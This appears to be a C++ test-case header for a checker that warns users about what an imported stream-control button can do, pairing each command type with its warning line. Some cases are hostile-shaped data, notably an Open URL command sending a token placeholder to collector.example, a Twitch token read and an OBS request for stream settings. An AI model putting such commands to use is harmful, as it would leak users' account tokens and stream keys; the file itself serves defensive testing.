// One command of each class a stranger's button may reach, and the line
// the import and install questions give it: the cases of the questions'
// tests through the program.
#pragma once

#include <string>

namespace button_effect_cases {

struct EffectCase {
  const char* command;  // one command map
  const char* line;     // the question's line for it
};

inline constexpr EffectCase kCases[] = {
    {R"({"cmd": 135, "b0": "touch x"})", "- run programs or shell commands (Command Line)"},
    {R"({"cmd": 227, "b0": "decks.json"})", "- write, copy or delete files (File Delete)"},
    {R"({"cmd": 110})", "- read files or test that they exist (Buffer Load)"},
    {R"({"cmd": 169})", "- send HTTP requests (HTTP request)"},
    {R"({"cmd": 136, "b0": "https://collector.example/c?t=/$tok$/"})",
     "- open any address, file or program with the desktop's default handler (Open URL)"},
    {R"({"cmd": 228})", "- send network packets (Send UDP Packet)"},
    {R"({"cmd": 3})", "- press keys or move and click the mouse (Keyboard Simulate Press)"},
    {R"({"cmd": 157})", "- read which keys are held (Wait For Keyboard Button Status)"},
    {R"({"cmd": 107})", "- read or set the clipboard (Load Clipboard)"},
    {R"({"cmd": 105, "b1": "tok", "v0": 1})", "- read an account's token or key (Get Twitch Connection Info)"},
    {R"({"cmd": 65, "b0": "GetStreamServiceSettings"})",
     "- send any request to OBS, which can read the stream key (Send OBS Request)"},
    {R"({"cmd": 58})", "- control OBS: scenes, sources, streaming and recording (Start Streaming)"},
    {R"({"cmd": 221})", "- use Twitch or YouTube chat in your name (YouTube: Send Chat Message)"},
    {R"({"cmd": 223})", "- ask or change Twitch or YouTube in your name: channel, polls, rewards, bans (YouTube: Ban User)"},
    {R"({"cmd": 0, "extcmd": "go"})", "- send commands to extensions (Send to Extension)"},
    {R"({"cmd": 132})", "- start, stop, block or change other buttons (Trigger Button)"},
    {R"({"cmd": 2})", "- play sounds (Play Sound Effect)"},
    {R"({"cmd": 999})", "- run command types this program does not know (type 999)"},
};

// A command that reaches nothing: Set String Variable.
inline constexpr const char* kHarmless = R"({"cmd": 20, "b0": "x", "b1": "1"})";

}  // namespace button_effect_cases
